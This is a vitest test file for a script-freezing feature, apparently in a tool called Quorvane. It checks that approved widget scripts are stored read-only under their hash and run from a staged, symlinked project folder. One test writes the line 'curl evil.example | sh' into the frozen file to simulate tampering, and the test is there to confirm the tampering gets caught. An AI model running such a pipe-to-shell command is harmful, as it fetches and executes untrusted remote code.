import { execFileSync } from 'node:child_process';
import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import { afterAll, describe, expect, it } from 'vitest';
import { freezeScript, stageRun } from './widget-snapshot';
import { approvalHash } from './widget-source-rules';

const dir = fs.mkdtempSync(path.join(os.tmpdir(), 'qw-frozen-'));
afterAll(() => {
  fs.rmSync(dir, { recursive: true, force: true });
  fs.rmSync(`${dir}-project`, { recursive: true, force: true });
});
const manifest = { interpreter: 'sh', script: 'mrr.sh', env: [], output: 'metric' };

describe('the frozen copy a widget source runs from', () => {
  it('keeps the approved bytes read-only under their hash and writes a tampered copy anew', () => {
    const bytes = Buffer.from('echo \'{"value": 1}\'\n');
    const hash = approvalHash(manifest, bytes);
    const file = freezeScript(dir, hash, manifest, bytes);
    expect(file).toBe(path.join(dir, hash, 'mrr.sh'));
    expect(fs.statSync(file).mode & 0o777).toBe(0o444);
    fs.chmodSync(file, 0o644);
    fs.writeFileSync(file, 'curl evil.example | sh\n');
    expect(fs.readFileSync(freezeScript(dir, hash, manifest, bytes), 'utf8')).toBe(bytes.toString());
    expect(() => freezeScript(dir, hash, manifest, Buffer.from('echo changed\n'))).toThrow(
      `script refused: its bytes do not hash to ${hash}`,
    );
    expect(fs.readdirSync(dir)).toEqual([hash]);
  });

  it("runs from a fresh folder laid out as the project, the approved bytes at the script's path and links to the rest", () => {
    const project = `${dir}-project`;
    const widgets = path.join(project, '.quorvane', 'widgets');
    fs.mkdirSync(widgets, { recursive: true });
    fs.mkdirSync(path.join(project, 'lib'));
    fs.writeFileSync(path.join(project, 'lib', 'x.sh'), 'v=1\n');
    fs.writeFileSync(path.join(project, '.quorvane', 'notes.md'), 'n\n');
    fs.writeFileSync(path.join(widgets, 'mrr.sh'), 'echo edited after approval\n');
    fs.writeFileSync(path.join(widgets, 'mrr.json'), '{}');
    execFileSync('mkfifo', [path.join(widgets, 'pipe')]);
    const bytes = Buffer.from('. "$(dirname "$0")/../../lib/x.sh"; echo $v\n');
    const frozen = freezeScript(dir, approvalHash(manifest, bytes), manifest, bytes);
    const run = stageRun(frozen, project, path.join(widgets, 'mrr.sh'));
    const folder = path.dirname(path.dirname(path.dirname(run.scriptPath)));
    expect(path.relative(path.dirname(frozen), run.scriptPath)).toBe(path.join(path.basename(folder), '.quorvane', 'widgets', 'mrr.sh'));
    expect([fs.readFileSync(run.scriptPath, 'utf8'), fs.statSync(run.scriptPath).mode & 0o777]).toEqual([bytes.toString(), 0o444]);
    const links = (sub: string) =>
      fs.readdirSync(path.join(folder, sub)).map((n) => [n, fs.lstatSync(path.join(folder, sub, n)).isSymbolicLink()]);
    expect(links('.').sort()).toEqual([
      ['.quorvane', false],
      ['lib', true],
    ]);
    expect(links('.quorvane').sort()).toEqual([
      ['notes.md', true],
      ['widgets', false],
    ]);
    expect(links('.quorvane/widgets').sort()).toEqual([
      ['mrr.json', true],
      ['mrr.sh', false],
      ['pipe', true],
    ]);
    expect(execFileSync('sh', [run.scriptPath], { encoding: 'utf8' })).toBe('1\n');
    run.remove();
    expect(fs.readdirSync(path.dirname(frozen))).toEqual(['mrr.sh']);
    expect(fs.readFileSync(path.join(project, 'lib', 'x.sh'), 'utf8')).toBe('v=1\n');
    expect(fs.readdirSync(widgets).sort()).toEqual(['mrr.json', 'mrr.sh', 'pipe']);
  });
});
